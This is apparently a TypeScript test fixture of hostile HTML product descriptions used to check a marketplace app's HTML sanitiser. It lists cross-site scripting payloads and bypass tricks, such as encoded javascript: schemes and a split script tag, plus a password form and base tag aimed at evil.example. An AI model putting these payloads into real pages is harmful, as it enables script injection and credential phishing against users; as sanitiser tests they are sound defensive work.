/**
 * Descriptions a hostile seller could have stored, each with text that must still show. Shared by the
 * phone's and the browser's sanitiser tests.
 */
export const HOSTILE_DESCRIPTIONS: readonly (readonly [string, string])[] = [
  ['a script tag', '<p>Before</p><script>window.__hacked = 1</script><p>After</p>'],
  ['an upper-case script tag', '<SCRIPT>window.__hacked = 1</SCRIPT><p>After</p>'],
  ['an event handler', '<p onclick="window.__hacked = 1" onmouseover="window.__hacked = 1">After</p>'],
  ['an image error handler', '<img src="x" onerror="window.__hacked = 1"><p>After</p>'],
  ['a javascript: link', '<a href="javascript:window.__hacked = 1">After</a>'],
  ['a mixed-case javascript: link', '<a href="JaVaScRiPt:window.__hacked = 1">After</a>'],
  ['an entity-encoded scheme', '<a href="&#106;avascript&#58;window.__hacked = 1">After</a>'],
  ['a tab inside the scheme', '<a href="java&#9;script:window.__hacked = 1">After</a>'],
  ['a data: link', '<a href="data:text/html,<script>window.__hacked = 1</script>">After</a>'],
  ['an iframe', '<iframe src="javascript:window.__hacked = 1"></iframe><p>After</p>'],
  ['an iframe with srcdoc', '<iframe srcdoc="<script>parent.__hacked = 1</script>"></iframe><p>After</p>'],
  ['an svg onload', '<svg onload="window.__hacked = 1"><circle r="5"/></svg><p>After</p>'],
  ['a style that covers the page', '<style>body * { display: none !important }</style><p>After</p>'],
  [
    'an inline style over the app',
    '<div style="position:fixed;inset:0;z-index:99999;background:red">After</div>',
  ],
  [
    'a form',
    '<form action="https://evil.example"><input name="password"><button>Go</button></form><p>After</p>',
  ],
  ['an object', '<object data="javascript:window.__hacked = 1"></object><p>After</p>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:window.__hacked=1"><p>After</p>'],
  ['a base address', '<base href="https://evil.example/"><p>After</p>'],
  ['a comment trick', '<!--><script>window.__hacked = 1</script>--><p>After</p>'],
  // The leftover "ipt>" is shown as plain text, which is harmless.
  ['a tag rebuilt from pieces', '<p>After<scr<script>ipt>alert(1)</script></p>'],
];
